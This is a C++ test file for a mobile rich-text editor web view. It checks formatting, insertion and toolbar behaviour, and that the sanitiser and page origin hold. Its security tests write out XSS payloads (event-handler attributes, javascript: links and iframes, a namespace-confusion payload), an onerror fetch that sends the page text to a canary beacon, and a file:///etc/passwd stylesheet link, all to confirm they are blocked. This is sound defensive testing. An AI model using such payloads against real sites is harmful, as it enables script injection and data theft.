// The editor page in the real browser: it loads from the bundle and says
// it is ready through its signal, takes the field's HTML, a format call
// really changes the page's HTML, and the HTML read back is the page's.

#include "web/WebTestSupport.h"

#include "Form/RichTextEditor/RichTextColorPalleteViewController.h"
#include "Form/RichTextEditor/RichTextEditorButton.h"
#include "Form/RichTextEditor/RichTextEditorInsertHtmlViewController.h"
#include "Form/RichTextEditor/RichTextEditorToolbar.h"
#include "Form/RichTextEditor/RichTextEditorView.h"
#include "Form/RichTextEditor/RichTextEditorViewController.h"
#include "Form/RichTextEditor/RichTextEditorWebView.h"
#include "Form/RichTextEditor/RichTextFontFamilyViewController.h"
#include "Form/RichTextEditor/RichTextTableInfo.h"
#include "Form/RichTextEditor/RichTextTableView.h"
#include "Form/RichTextEditor/RichTextTableViewController.h"

#include "Parent/ParentNavigationController.h"

#include "RIRavaRodidirov/Application.h"

#include "Foundation/Bundle.h"

#include "UIKit/Keyboard.h"
#include "UIKit/TestDriver.h"
#include "UIKit/UIButton.h"
#include "UIKit/UICollectionView.h"
#include "UIKit/UIStackView.h"
#include "UIKit/UISwitch.h"
#include "UIKit/UITableView.h"
#include "UIKit/UITextView.h"
#include "UIKit/UIViewController.h"

#include <nlohmann/json.hpp>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

namespace richtextpage {

using plexora::RichTextEditorView;

class LoadWatcher : public plexora::RichEditorDelegate {
public:
    void richEditorDidLoad(RichTextEditorView&) override { loaded = true; }
    void richEditorHeightDidChange(RichTextEditorView&, float h) override { height = h; }
    bool loaded = false;
    float height = 0;
};

class RichTextEditorPageTest : public webtest::WebFixture {
protected:
    void SetUp() override {
        WebFixture::SetUp();
        editor = RichTextEditorView::make({0, 0, 320, 480});
        editor->delegate = watcher;
        editor->application = std::make_shared<RIRavaRodidirov::Application>(
            RIRavaRodidirov::Application::minimal("owner", "crm"));
    }
    std::string html() {
        std::optional<std::string> answer;
        editor->getHtml(false, [&](std::string text, const std::optional<Base::Error>& error) {
            EXPECT_FALSE(error) << (error ? (*error)->localizedDescription() : std::string());
            answer = std::move(text);
        });
        EXPECT_TRUE(testsupport::waitFor([&] { return answer.has_value(); }));
        return answer.value_or("");
    }
    // Runs an operation and waits for the page's answer.
    void run(const std::function<void(RichTextEditorView::Completion)>& operation) {
        bool done = false;
        operation([&](const WebKit::JSValue&, const std::optional<Base::Error>& error) {
            EXPECT_FALSE(error) << (error ? (*error)->localizedDescription() : std::string());
            done = true;
        });
        ASSERT_TRUE(testsupport::waitFor([&] { return done; }));
    }
    std::shared_ptr<RichTextEditorView> editor;
    std::shared_ptr<LoadWatcher> watcher = std::make_shared<LoadWatcher>();
};

TEST_F(RichTextEditorPageTest, TheFieldsHtmlLoadsAndFormatsApplyToTheSelection) {
    editor->setHtml("<p>Pump <span id=\"w\">four</span> fixed</p>", true);
    ASSERT_TRUE(testsupport::waitFor([&] { return watcher->loaded; })) << "the page signals ready";
    EXPECT_GT(watcher->height, 0) << "the height comes with loading";
    EXPECT_EQ(html(), "<p>Pump <span id=\"w\">four</span> fixed</p>");

    // Select the word as a person's drag would, then bold it.
    run([&](auto done) {
        editor->webView()->evaluateJavaScript(
            "var r=document.createRange();r.selectNodeContents(document.getElementById('w'));"
            "var s=window.getSelection();s.removeAllRanges();s.addRange(r);RE.editor.focus();",
            [done](auto) { done(WebKit::JSValue(), std::nullopt); });
    });
    run([&](auto done) { editor->bold(done); });
    EXPECT_EQ(html(), "<p>Pump <span id=\"w\"><b>four</b></span> fixed</p>");

    std::optional<bool> state;
    editor->getStyleValue(RIRavaRodidirov::RichTextTool::bold,
                          [&](const WebKit::JSValue& value, const auto&) { state = value.boolValue(); });
    ASSERT_TRUE(testsupport::waitFor([&] { return state.has_value(); }));
    EXPECT_EQ(state, true) << "the page reports bold at the selection";

    run([&](auto done) { editor->italic(done); });
    EXPECT_EQ(html(), "<p>Pump <span id=\"w\"><b><i>four</i></b></span> fixed</p>");
}

TEST_F(RichTextEditorPageTest, InsertionsLandAtTheSavedSelection) {
    editor->setHtml("<p>one</p>", true);
    ASSERT_TRUE(testsupport::waitFor([&] { return watcher->loaded; }));
    run([&](auto done) { editor->focus(done); });
    run([&](auto done) { editor->backupRange(done); });
    run([&](auto done) { editor->blur(done); });
    run([&](auto done) { editor->insertLink("https://example.com/a?b='c'", "", "it's", done); });
    const std::string withLink = html();
    EXPECT_NE(withLink.find("<a href=\"https://example.com/a?b='c'\">it's</a>"), std::string::npos)
        << withLink;
    EXPECT_NE(withLink.find("one"), std::string::npos) << withLink;

    plexora::RichTextTableInfo table;
    table.value.numberOfRows = 2;
    table.value.numberOfColumns = 3;
    run([&](auto done) { editor->insertTable(table, done); });
    std::optional<std::string> shape;
    editor->webView()->evaluateJavaScript(
        "var t=RE.editor.querySelector('table');t?t.rows.length+'x'+t.rows[0].cells.length+' "
        "'+t.style.width:'none'",
        [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
            shape = r ? r->stringValue().value_or("?") : "error";
        });
    ASSERT_TRUE(testsupport::waitFor([&] { return shape.has_value(); }));
    EXPECT_EQ(*shape, "2x3 100%");
}

// A colour and a family picked from their screens really style the
// selection, and the page lists the colour it now uses.
TEST_F(RichTextEditorPageTest, ThePickedColourAndFamilyStyleTheSelection) {
    editor->setHtml("<p>Pump <span id=\"w\">four</span> fixed</p>", true);
    ASSERT_TRUE(testsupport::waitFor([&] { return watcher->loaded; }));
    const auto selectWord = [&] {
        run([&](auto done) {
            editor->webView()->evaluateJavaScript(
                "var r=document.createRange();r.selectNodeContents(document.getElementById('w'));"
                "var s=window.getSelection();s.removeAllRanges();s.addRange(r);RE.editor.focus();",
                [done](auto) { done(WebKit::JSValue(), std::nullopt); });
        });
    };
    selectWord();
    auto root = std::make_shared<UIKit::UIViewController>();
    UIKit::TestDriver driver(root);
    const auto openPalette = [&] {
        auto palette = UIKit::UIViewController::make<plexora::RichTextColorPalleteViewController>();
        palette->setEditor(editor);
        palette->setModalPresentationStyle(UIKit::UIModalPresentationStyle::overCurrentContext);
        root->present(palette, false);
        driver.advance(1);
        return palette;
    };
    auto palette = openPalette();
    ASSERT_TRUE(testsupport::waitFor([&] { return palette->selectedColor().has_value(); }));
    EXPECT_EQ(palette->selectedColor(), "#000000") << "the page's rgb() text, read as hex";
    ASSERT_TRUE(palette->collectionView()->simulateTapItem(UIKit::IndexPath(21, 0)));
    ASSERT_TRUE(testsupport::waitFor([&] { return html().find("color") != std::string::npos; }));
    EXPECT_EQ(html(), "<p>Pump <span id=\"w\" style=\"color: rgb(255, 1, 0);\">four</span> fixed</p>");
    root->dismiss(false);
    driver.advance(1);
    palette = openPalette();
    ASSERT_TRUE(testsupport::waitFor([&] { return !palette->usedColors().empty(); }));
    EXPECT_EQ(palette->usedColors(), std::vector<std::string>{"#FF0100"});
    root->dismiss(false);
    driver.advance(1);

    selectWord();
    auto families = UIKit::UIViewController::make<plexora::RichTextFontFamilyViewController>();
    families->fontFamilies = {{"Serif", "Georgia, serif"}, {"Mono", "'Courier New', monospace"}};
    families->setEditor(editor);
    root->present(UIKit::UIViewController::make<plexora::ParentNavigationController>(families), false);
    driver.advance(1);
    ASSERT_TRUE(driver.tapCell(families->tableView(), 0, 1));
    ASSERT_TRUE(testsupport::waitFor([&] { return html().find("font-family") != std::string::npos; }));
    const std::string styled = html();
    EXPECT_NE(styled.find("font-family: &quot;Courier New&quot;, monospace;"), std::string::npos) << styled;
    EXPECT_NE(styled.find("four"), std::string::npos) << styled;
}

// The table screen's swiped size and settings reach the page's table.
TEST_F(RichTextEditorPageTest, TheTableScreenInsertsItsTableAtTheKeptSelection) {
    editor->setHtml("<p>one</p>", true);
    ASSERT_TRUE(testsupport::waitFor([&] { return watcher->loaded; }));
    run([&](auto done) { editor->focus(done); });
    run([&](auto done) { editor->backupRange(done); });
    run([&](auto done) { editor->blur(done); });

    auto root = std::make_shared<UIKit::UIViewController>();
    UIKit::TestDriver driver(root);
    auto screen = UIKit::UIViewController::make<plexora::RichTextTableViewController>();
    screen->editor = editor;
    root->present(screen, false);
    driver.advance(1);
    ASSERT_TRUE(driver.drag(*screen->tableView(), {40, 0}, {400, 0}));
    ASSERT_TRUE(driver.drag(*screen->tableView(), {0, 40}, {0, 400}));
    driver.advance(1);
    screen->switchView()->setOn(true);
    ASSERT_TRUE(driver.tap(*screen->stepperView()->incrementButton()));
    ASSERT_TRUE(driver.clearText(*screen->textField()));
    ASSERT_TRUE(driver.typeInto(*screen->textField(), "240"));
    ASSERT_TRUE(driver.tap(*screen->widthButton()));
    ASSERT_TRUE(driver.tapButton("Done"));
    driver.advance(1);
    EXPECT_FALSE(root->presentedViewController());

    std::optional<std::string> shape;
    ASSERT_TRUE(testsupport::waitFor([&] {
        if (shape && *shape != "none") return true;
        shape.reset();
        editor->webView()->evaluateJavaScript(
            "var t=RE.editor.querySelector('table');t?t.rows.length+'x'+t.rows[0].cells.length+' "
            "'+t.style.width+"
            "' '+t.getAttribute('border')+' '+t.rows[0].cells[0].style.whiteSpace:'none'",
            [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
                shape = r ? r->stringValue().value_or("?") : "error";
            });
        return false;
    }));
    EXPECT_EQ(*shape, "3x3 240px 2.0 normal");
    const std::string now = html();
    EXPECT_NE(now.find("one"), std::string::npos) << "beside the text: " << now;
}

class HtmlReceiver : public plexora::RichTextEditorViewControllerDelegate {
public:
    void updateHtmlString(const std::string& html,
                          const std::optional<plexora::ChildScreenUserInfo>&) override {
        received.push_back(html);
    }
    std::shared_ptr<const RIRavaRodidirov::Application> formApplication() const override {
        return std::make_shared<RIRavaRodidirov::Application>(
            RIRavaRodidirov::Application::minimal("owner", "crm"));
    }
    std::vector<std::string> received;
};

// The whole screen on the real page: the toolbar's bold button formats what
// is selected and Done hands the page's HTML back.
TEST_F(RichTextEditorPageTest, TheToolbarFormatsThePageAndDoneHandsItsHtmlBack) {
    auto root = std::make_shared<UIKit::UIViewController>();
    UIKit::TestDriver driver(root);
    RIRavaRodidirov::RichTextEditorProperties properties;
    properties.tools = {RIRavaRodidirov::RichTextTool::bold, RIRavaRodidirov::RichTextTool::italic};
    auto screen = UIKit::UIViewController::make<plexora::RichTextEditorViewController>(
        "<p>Pump <span id=\"w\">four</span> fixed</p>", properties);
    auto receiver = std::make_shared<HtmlReceiver>();
    screen->delegate = receiver;
    root->present(UIKit::UIViewController::make<plexora::ParentNavigationController>(screen), false);
    driver.advance(1);
    auto& editor_ = *screen->editor();
    ASSERT_TRUE(testsupport::waitFor([&] { return editor_.isEditorLoaded(); }));

    bool selected = false;
    editor_.webView()->evaluateJavaScript(
        "var r=document.createRange();r.selectNodeContents(document.getElementById('w'));"
        "var s=window.getSelection();s.removeAllRanges();s.addRange(r);",
        [&](auto) { selected = true; });
    ASSERT_TRUE(testsupport::waitFor([&] { return selected; }));
    plexora::RichTextEditorButton* bold = nullptr;
    for (const auto& view : screen->toolbar()->stackView()->arrangedSubviews())
        if (auto* b = dynamic_cast<plexora::RichTextEditorButton*>(view.get());
            b && b->tool() == RIRavaRodidirov::RichTextTool::bold)
            bold = b;
    ASSERT_TRUE(bold);
    // The tap's query of the bold state follows the command, so its answer
    // means the page has applied it.
    bold->setSelected(false);
    ASSERT_TRUE(bold->simulateTap());
    ASSERT_TRUE(testsupport::waitFor([&] { return bold->alpha() == 1.0; }))
        << "the page reports bold at the selection";

    ASSERT_TRUE(driver.tapBarButton("Done"));
    ASSERT_TRUE(testsupport::waitFor([&] { return !receiver->received.empty(); }));
    EXPECT_EQ(receiver->received,
              std::vector<std::string>{"<p>Pump <span id=\"w\"><b>four</b></span> fixed</p>"});
    driver.advance(1);
    EXPECT_FALSE(root->presentedViewController()) << "Done closes the editor";
}

// Typed HTML goes in only as the sanitiser answers it.
TEST_F(RichTextEditorPageTest, InsertedHtmlIsTheSanitisersAnswer) {
    editor->setHtml("<p>one</p>", true);
    ASSERT_TRUE(testsupport::waitFor([&] { return watcher->loaded; }));
    run([&](auto done) { editor->focus(done); });
    run([&](auto done) { editor->backupRange(done); });

    auto root = std::make_shared<UIKit::UIViewController>();
    UIKit::TestDriver driver(root);
    auto screen = UIKit::UIViewController::make<plexora::RichTextEditorInsertHtmlViewController>();
    screen->editor = editor;
    root->present(UIKit::UIViewController::make<plexora::ParentNavigationController>(screen), false);
    driver.advance(1);
    screen->textView()->setText("  <b id=\"n\">it's \\ new</b><img src=\"x\" onerror=\"canary('img')\">\n");
    screen->rightBarButtonAction();
    ASSERT_TRUE(testsupport::waitFor([&] {
        driver.advance(0.5);
        return !root->presentedViewController();
    })) << "the screen closes once the sanitised HTML is in";
    const std::string now = html();
    EXPECT_NE(now.find("<b id=\"n\">it's \\ new</b>"), std::string::npos) << now;
    EXPECT_EQ(now.find("onerror"), std::string::npos) << now;
    EXPECT_NE(now.find("one"), std::string::npos) << now;
    EXPECT_TRUE(browser().canaryHits().empty());
}

// A hostile stored value opened in the editor runs nothing and reaches no
// host; neither an edit nor Done brings a script back into the field, and
// nothing but the editor's signal navigates the page.
TEST_F(RichTextEditorPageTest, AHostileValueRunsNothingInTheEditorAndComesBackPurified) {
    webtest::CanaryServer server;
    const std::string beacon = server.url("beacon");
    const std::string hostile =
        "<p id=\"keep\">Pump four</p>"
        "<img src=x onerror=\"canary('img')\">"
        "<svg onload=\"canary('svg')\"><circle r=5 /></svg>"
        "<details open ontoggle=\"canary('details')\">d</details>"
        "<input autofocus onfocus=\"canary('focus')\">"
        "<iframe src=\"javascript:parent.canary('frame')\"></iframe>"
        "<iframe src=\"" +
        server.url("frame") +
        "\"></iframe>"
        "<form><math><mtext></form><form><mglyph><style></math><img src onerror=\"canary('ns')\">"
        "<img src=x onerror=\"fetch('" +
        beacon +
        "?'+document.body.innerText)\">"
        "<a id=\"away\" href=\"javascript:canary('link')\">away</a>";
    auto root = std::make_shared<UIKit::UIViewController>();
    UIKit::TestDriver driver(root);
    RIRavaRodidirov::RichTextEditorProperties properties;
    properties.tools = {RIRavaRodidirov::RichTextTool::bold};
    auto screen = UIKit::UIViewController::make<plexora::RichTextEditorViewController>(hostile, properties);
    auto receiver = std::make_shared<HtmlReceiver>();
    screen->delegate = receiver;
    root->present(UIKit::UIViewController::make<plexora::ParentNavigationController>(screen), false);
    driver.advance(1);
    auto& editor_ = *screen->editor();
    ASSERT_TRUE(testsupport::waitFor([&] { return editor_.isEditorLoaded(); }));

    // Edit: a typed link of a script address, then tapping every link as a person would.
    std::optional<std::string> shown;
    editor_.webView()->evaluateJavaScript(
        "var kept = document.getElementById('keep') ? document.getElementById('keep').textContent : 'gone';"
        "RE.editor.focus();RE.insertLink('javascript:canary(\\'typed\\')','','typed');kept",
        [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
            shown = r ? r->stringValue().value_or("?") : "error";
        });
    ASSERT_TRUE(testsupport::waitFor([&] { return shown.has_value(); }));
    EXPECT_EQ(*shown, "Pump four") << "the harmless part stays";
    std::optional<std::string> boxes;
    editor_.webView()->evaluateJavaScript(
        "JSON.stringify(Array.prototype.map.call(document.querySelectorAll('a'), function (a) {"
        " var r = a.getBoundingClientRect(); return [r.left + 2, r.top + 2]; }))",
        [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
            boxes = r ? r->stringValue().value_or("") : "";
        });
    ASSERT_TRUE(testsupport::waitFor([&] { return boxes.has_value(); }));
    const auto points = nlohmann::json::parse(*boxes, nullptr, false);
    ASSERT_TRUE(points.is_array() && !points.empty()) << *boxes;
    for (const auto& point : points) editor_.webView()->tap({point[0].get<double>(), point[1].get<double>()});
    // A navigation the page asks for itself never loads: the server hears nothing.
    bool asked = false;
    editor_.webView()->evaluateJavaScript(
        "location.href = " + nlohmann::json(server.url("away")).dump() + ";1", [&](auto) { asked = true; });
    ASSERT_TRUE(testsupport::waitFor([&] { return asked; }));

    ASSERT_TRUE(driver.tapBarButton("Done"));
    ASSERT_TRUE(testsupport::waitFor([&] { return !receiver->received.empty(); }));
    const std::string stored = receiver->received.front();
    for (const char* trace : {"onerror", "onload", "ontoggle", "onfocus", "javascript:", "<script", "canary"})
        EXPECT_EQ(stored.find(trace), std::string::npos) << trace << " in " << stored;
    EXPECT_NE(stored.find("Pump four"), std::string::npos) << stored;
    EXPECT_TRUE(testsupport::waitFor([&] { return browser().pendingAudits() == 0; }));
    EXPECT_TRUE(browser().canaryHits().empty()) << browser().canaryHits().front();
    // The page's own script comes from the bundle; nothing else is compiled.
    const auto path = Foundation::Bundle::framework().path("rich_editor", "js");
    ASSERT_TRUE(path);
    std::ifstream in(*path, std::ios::binary);
    const std::string bundled{std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
    for (const auto& script : browser().foreignScripts())
        EXPECT_EQ(script.source, bundled) << script.url << ": " << script.source.substr(0, 80);
    EXPECT_EQ(server.hits(), 0) << server.paths().front();
}

// The editor's page has an origin of its own: a stored value's relative and
// file: addresses (images, posters, stylesheets, CSS url() in style) never
// read the device's files.
TEST_F(RichTextEditorPageTest, AValuesAddressesNeverReadLocalFiles) {
    // A picture of the device's, which a page of the file origin would draw.
    const auto picture = std::filesystem::temp_directory_path() / "local-picture.svg";
    std::ofstream(picture) << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"7\" height=\"5\"></svg>";
    const std::string local = "file://" + picture.string();
    editor->setHtml(
        "<p>kept</p><img src=\"" + local + "\"><img src=\"local.png\"><video poster=\"" + local +
            "\"></video><link rel=\"stylesheet\" href=\"file:///etc/passwd\"><p style=\"background:url(" +
            local + ")\">b</p>",
        true);
    ASSERT_TRUE(testsupport::waitFor([&] { return watcher->loaded; }));
    const auto ask = [&](const std::string& script) {
        std::optional<std::string> answer;
        editor->webView()->evaluateJavaScript(script, [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
            answer = r ? r->stringValue().value_or("?") : "error";
        });
        EXPECT_TRUE(testsupport::waitFor([&] { return answer.has_value(); }));
        return answer.value_or("");
    };
    EXPECT_EQ(ask("location.protocol + ' ' + new URL('local.png', document.baseURI).protocol"), "http: http:")
        << "the page and its relative addresses are not the device's files";
    const std::string images = "Array.prototype.slice.call(document.querySelectorAll('#editor img'))";
    ASSERT_TRUE(testsupport::waitFor(
        [&] { return ask(images + ".every(function(i){return i.complete;}) + ''") == "true"; }));
    EXPECT_EQ(ask(images + ".map(function(i){return i.naturalWidth;}).join(',')"), "0,0")
        << "no local picture was read";
    EXPECT_NE(html().find("kept"), std::string::npos);
}

// A tap on the editor screen's page focuses it, and the keyboard that
// raises carries the screen's toolbar; what a person types lands in the
// page, and the bar's bold button bolds the selected word.
TEST_F(RichTextEditorPageTest, TheEditorsKeyboardCarriesItsToolbarWhoseButtonsStyleTheText) {
    struct HideKeyboard {
        HideKeyboard() { UIKit::Keyboard::resetForTesting(); }
        ~HideKeyboard() { UIKit::Keyboard::resetForTesting(); }
    } hide;
    RIRavaRodidirov::RichTextEditorProperties properties;
    properties.tools = {RIRavaRodidirov::RichTextTool::bold, RIRavaRodidirov::RichTextTool::italic};
    auto screen = UIKit::UIViewController::make<plexora::RichTextEditorViewController>("", properties);
    UIKit::TestDriver driver(UIKit::UIViewController::make<plexora::ParentNavigationController>(screen));
    driver.advance(1);
    const auto& webView = screen->editor()->webView();
    ASSERT_TRUE(testsupport::waitFor([&] { return screen->editor()->isEditorLoaded(); }));
    ASSERT_TRUE(driver.tap(*screen->editor()));
    ASSERT_TRUE(testsupport::waitFor([&] { return webView->isFirstResponder(); }))
        << "the tapped editor took no keyboard";
    EXPECT_TRUE(UIKit::Keyboard::isVisible());
    EXPECT_EQ(UIKit::Keyboard::activeInput(), static_cast<UIKit::UITextInput*>(webView.get()));
    EXPECT_EQ(static_cast<UIKit::UITextInput&>(*webView).inputAccessoryView(), screen->toolbar());
    EXPECT_EQ(UIKit::Keyboard::frame().height(),
              UIKit::Keyboard::height() + screen->toolbar()->frame().height());

    editor = screen->editor();
    ASSERT_TRUE(driver.typeInto(*webView, "Pump four"));
    EXPECT_TRUE(testsupport::waitFor([&] { return html().find("Pump four") != std::string::npos; }))
        << html();

    // Select the word as a person's drag would.
    run([&](auto done) {
        webView->evaluateJavaScript(
            "var w=document.createTreeWalker(RE.editor,NodeFilter.SHOW_TEXT),n;"
            "while((n=w.nextNode())&&n.data.indexOf('four')<0){}var i=n.data.indexOf('four');"
            "var r=document.createRange();r.setStart(n,i);r.setEnd(n,i+4);"
            "var s=window.getSelection();s.removeAllRanges();s.addRange(r);",
            [done](auto) { done(WebKit::JSValue(), std::nullopt); });
    });
    plexora::RichTextEditorButton* bold = nullptr;
    for (const auto& view : screen->toolbar()->stackView()->arrangedSubviews()) {
        auto* button = dynamic_cast<plexora::RichTextEditorButton*>(view.get());
        if (button && button->tool() == RIRavaRodidirov::RichTextTool::bold) bold = button;
    }
    ASSERT_TRUE(bold) << "no bold button on the bar";
    // The bar rides on the keyboard, outside the screen's window: its button is pressed there.
    bold->sendActions(UIKit::UIControlEvents::touchUpInside);
    EXPECT_TRUE(testsupport::waitFor([&] { return html().find("<b>four</b>") != std::string::npos; }))
        << html();
    EXPECT_NE(html().find("Pump "), std::string::npos);
}

}  // namespace richtextpage
